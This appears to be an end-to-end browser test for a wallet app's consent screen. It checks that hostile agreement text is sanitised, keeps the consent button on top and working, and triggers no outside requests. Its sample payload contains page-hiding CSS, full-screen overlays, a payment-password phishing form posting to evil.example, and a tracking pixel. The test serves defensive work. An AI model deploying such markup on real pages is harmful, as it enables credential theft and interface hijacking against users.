// Hostile rich text on the start page's consent: whatever the agreement texts carry, the consent
// stays the app's own, on top and tappable, and nothing is fetched from another host.
import type { Browser } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { appUrl, forceAnswer, launchBrowser, openPhone, screenshot } from './setup/browser'
import { checkA11y } from './setup/a11y'

let browser: Browser
beforeAll(async () => {
  browser = await launchBrowser()
})
afterAll(async () => {
  await browser?.close()
})

const hostile =
  '<style>body{display:none!important}.consent{display:none!important}</style>' +
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#000;color:#fff">全屏遮罩</div>' +
  '<div class="van-overlay">借来的遮罩</div>' +
  '<p style="transform:translateY(300px);margin-top:-2000px">移位的段落</p>' +
  '<form action="https://evil.example/steal"><input type="password" placeholder="支付密码"><button>提交</button></form>' +
  '<img src="https://evil.example/track.png" alt="track">' +
  '<p><a href="#/pagesWallet/wallet">进入钱包</a> <a href="https://example.com/terms">外部条款</a></p>'

describe('rich text on the consent', () => {
  it('hostile agreement texts leave the consent buttons on top and working', async () => {
    const page = await openPhone(browser)
    const outside: string[] = []
    page.on('request', (r) => {
      if (!r.url().startsWith(appUrl(''))) outside.push(r.url())
    })
    const texts = [
      { id: 1, type: 1, title: 'a', content: hostile },
      { id: 2, type: 2, title: 'b', content: hostile },
    ]
    await forceAnswer('/api/agreement/list', { body: { code: 200, message: 'ok', data: texts }, times: 2 })
    await page.goto(appUrl('/'))
    const consent = page.locator('[data-test="consent"]')
    await consent.waitFor()
    await expect.poll(() => consent.getByText('外部条款').count()).toBe(2)
    await screenshot(page, 'consent-hostile-text')
    await checkA11y(page)

    // nothing of the text reached the page as markup that acts
    const left = await page.evaluate(() => ({
      styles: document.querySelectorAll('.kit-rich-text style').length,
      forms: document.querySelectorAll('.kit-rich-text :is(form, input, button)').length,
      overlays: document.querySelectorAll('.kit-rich-text .van-overlay').length,
      links: Array.from(document.querySelectorAll('.consent a')).map((a) => a.getAttribute('href')),
      fixed: Array.from(document.querySelectorAll('.consent *')).filter(
        (el) => getComputedStyle(el).position === 'fixed',
      ).length,
    }))
    expect(left).toEqual({
      styles: 0,
      forms: 0,
      overlays: 0,
      links: ['https://example.com/terms', 'https://example.com/terms'],
      fixed: 0,
    })
    expect(outside).toEqual([])

    // the consent button is what a finger on it meets, and it works
    const agree = page.locator('[data-test="agree"]')
    const box = (await agree.boundingBox())!
    const hit = await page.evaluate(
      ([x, y]) => !!document.elementFromPoint(x, y)?.closest('[data-test="agree"]'),
      [box.x + box.width / 2, box.y + box.height / 2],
    )
    expect(hit).toBe(true)
    await agree.click()
    await expect.poll(() => page.evaluate(() => localStorage.getItem('isFirstStart'))).toBe('true')
    expect(new URL(page.url()).hash).not.toContain('pagesWallet')
  })
})
